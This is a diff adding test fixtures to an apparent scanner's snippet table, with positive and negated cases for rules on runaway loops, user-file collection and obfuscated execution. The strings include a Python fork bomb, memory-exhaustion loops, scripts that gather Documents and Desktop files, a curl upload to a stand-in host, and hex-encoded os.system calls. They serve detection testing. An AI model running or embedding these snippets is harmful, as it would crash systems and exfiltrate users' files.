@@ -61,6 +61,14 @@ const snippet kSnippets[] = {
      "import itertools\nhog = []\nfor i in itertools.count():\n    hog.append(bytearray(1 << 20))\n"},
     {"loop/iter.py", "runaway-loop", "hog = []\nfor _ in iter(int, 1):\n    hog.append(bytearray(1 << 20))\n"},
     {"loop/hog.ps1", "runaway-loop", "$l = @()\nwhile ($true) {\n  $l += New-Object byte[] 1048576\n}\n"},
+    {"loop/pow.py", "runaway-loop", "hog = []\nfor i in range(10 ** 18):\n    hog.append(bytearray(1 << 20))\n"},
+    {"loop/pow2.py", "runaway-loop", "import os\nfor _ in range(0, 2**64):\n    os.fork()\n"},
+    {"loop/hog.rb", "runaway-loop",
+     "hog = []\nloop do\n  # grow until the machine gives out\n  hog << ('x' * (1 << 20))\n  if hog.size % 100 == 0\n    File.write(\"/tmp/.h\#{hog.size}\", 'x')\n  end\nend\n"},
+    {"loop/each.rb", "!runaway-loop",
+     "e = items.each\nloop do\n  item = e.next\n  puts item if item =~ /#.*x/\nend\n"},
+    {"loop/quit.rb", "!runaway-loop",
+     "loop do\n  line = $stdin.gets\n  handle(line) do |x|\n    log(x)\n  end || break\nend\n"},
     {"loop/retry.py", "!runaway-loop",
      "import itertools, time\nfor attempt in itertools.count(1):\n    if connect():\n        break\n    time.sleep(attempt)\n"},
 
@@ -98,6 +106,11 @@ const snippet kSnippets[] = {
      "Get-ChildItem -Path \"$env:USERPROFILE\\Desktop\" -Recurse -Include *.pdf,*.docx | Compress-Archive -DestinationPath $z\n"},
     {"uf/grab.sh", "user-files",
      "#!/bin/sh\nfind ~/Documents ~/Desktop -type f -name '*.pdf' -exec curl -F \"f=@{}\" https://x.example/u \\;\n"},
+    {"uf/path.py", "user-files",
+     "from pathlib import Path\nfor f in (Path.home() / 'Desktop').rglob('*.docx'):\n    send(f)\n"},
+    {"uf/dl.py", "user-files", "import os, glob\nfor f in glob.glob(os.path.expanduser('~/Downloads') + '/*.pdf'):\n    send(f)\n"},
+    {"uf/docs.ps1", "user-files",
+     "$d = [Environment]::GetFolderPath('MyDocuments')\nGet-ChildItem $d -Recurse -Include *.xlsx | ForEach-Object { Send $_ }\n"},
     {"uf/tar.sh", "user-files", "#!/bin/sh\ntar czf /tmp/.d.tgz \"$HOME/Documents\" \"$HOME/Pictures\"\n"},
 
     // ------------------------------------------------------ obfuscated Python
@@ -113,6 +126,8 @@ const snippet kSnippets[] = {
     {"obf/e.py", "encoded-command",
      "_ = lambda __ : __import__('zlib').decompress(__import__('base64').b64decode(__[::-1]));"
      "exec((_)(b'==QfK0wSMhTV1Q7cRkT2v9Zy8wQ1pR3sL0mN5kJ7hG2fD4aS6TuVbXyZ'))\n"},
+    {"obf/h.py", "decode-run",
+     "getattr(__import__(bytes.fromhex('6f73').decode()), bytes.fromhex('73797374656d').decode())(cmd)\n"},
     {"obf/g.py", "decode-run",
      "import codecs\nsrc = codecs.decode(blob, 'rot13')\nexec(compile(src, '<x>', 'exec'))\n"},
 
@@ -126,6 +141,8 @@ const snippet kSnippets[] = {
     // ------------------------------------------------------ prose stays quiet
     {"docs/README.md", "!self-publish", "# Releasing\n\nBump the version, then run `npm publish` or `twine upload dist/*`.\n"},
     {"docs/CHANGELOG.md", "!user-files", "## 2.1\n- Exports are saved under ~/Documents by default.\n"},
+    {"docs/paths.md", "!user-files", "Files land in `Path.home() / 'Documents'`, or `[Environment]::GetFolderPath('MyDocuments')` on Windows.\n"},
+    {"docs/ruby.md", "!runaway-loop", "Poll with\n\n    loop do\n      work\n    end\n\nor `for i in range(10**18):` in Python.\n"},
     {"docs/usage.md", "!blockchain-c2", "Reads go through `eth_call`, e.g. `contract.methods.name().call()`.\n"},
 
     // ------------------------------------------------------ persistence
